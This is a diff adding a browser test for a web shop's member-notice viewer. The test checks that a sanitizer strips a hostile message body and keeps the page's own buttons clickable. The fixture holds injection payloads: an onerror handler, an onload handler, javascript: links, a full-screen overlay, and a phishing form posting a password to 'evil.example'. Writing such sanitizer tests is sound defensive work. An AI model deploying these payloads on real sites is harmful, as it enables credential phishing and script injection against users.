@@ -141,6 +141,57 @@ describe('the important notice', () => {
     expect(await notice.evaluate(() => (window as Window & { __hacked?: unknown }).__hacked)).toBeUndefined();
   });
 
+  it('keeps only reading markup of a hostile body, and its own controls stay reachable above it', async () => {
+    const page = await signedIn();
+    const body = [
+      '<style>.notice-foot, #tick, #ok { display: none !important }</style>',
+      '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">覆盖</div>',
+      '<form action="https://evil.example/steal" method="post"><input name="password" type="password" placeholder="请输入密码">',
+      '<textarea name="note"></textarea><select name="pick"><option>1</option></select><button type="submit">提交</button></form>',
+      '<p id="ok" class="go-page" data-param=\'{"url":"car"}\' onclick="parent.__hacked=1" aria-label="x">正文</p>',
+      '<img src="/no-such.png" onerror="parent.__hacked=1" alt="图">',
+      '<svg onload="parent.__hacked=1"><a href="javascript:parent.__hacked=1">矢量</a></svg>',
+      '<a href="javascript:parent.__hacked=1">坏链接</a><a href="https://shop.example/?act=goods&goods_id=7">好链接</a>',
+      '<h3>标题</h3><ol><li>一</li></ol><table><tbody><tr><td>格</td></tr></tbody></table>',
+    ].join('');
+    await page.route('**/index.php?act=member_message&op=detail', (route) =>
+      route.fulfill({ json: { code: 200, datas: { message_info: { message_title: '维护通知', message_body: body } } } }),
+    );
+    await inPage(page, 'main', (app) => app.adaptMsg(5, 8, {}));
+    const notice = await pageFrame(page, 'main', 'important');
+    await notice.waitForSelector('#notice:not([hidden])');
+    const shown = await notice.evaluate(() => {
+      const element = document.getElementById('body') as HTMLElement;
+      const all = [...element.querySelectorAll('*')];
+      return {
+        removed: element.querySelectorAll('style, form, input, textarea, select, button, svg, script').length,
+        attributes: [...new Set(all.flatMap((node) => [...node.attributes].map((attribute) => attribute.name)))].sort(),
+        kept: all.map((node) => node.tagName.toLowerCase()).filter((tag) => ['h3', 'ol', 'li', 'table', 'td', 'img', 'a'].includes(tag)),
+        links: [...element.querySelectorAll('a')].map((link) => link.getAttribute('href')),
+        text: element.textContent,
+      };
+    });
+    expect(shown).toEqual({
+      removed: 0,
+      attributes: ['alt', 'href', 'src', 'style'],
+      kept: ['img', 'a', 'a', 'h3', 'ol', 'li', 'table', 'td'],
+      links: [null, 'https://shop.example/?act=goods&goods_id=7'],
+      text: '覆盖正文坏链接好链接标题一格',
+    });
+    // What lies at the middle of the tick row and of "确定" is that control itself, not the body's cover.
+    const onTop = await notice.evaluate(() =>
+      ['tick', 'ok'].map((id) => {
+        const box = document.getElementById(id)!.getBoundingClientRect();
+        return document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)?.closest('#tick, #ok')?.id;
+      }),
+    );
+    expect(onTop).toEqual(['tick', 'ok']);
+    await notice.click('#tick');
+    await notice.click('#ok');
+    await page.waitForFunction(() => !window.__host.windows()[1]?.frames.some((frame) => frame.name === 'important'));
+    expect(await page.evaluate(() => window.__hacked)).toBeUndefined();
+  });
+
   it.each([
     ["another member's message", 4],
     ['an unknown message', 999],
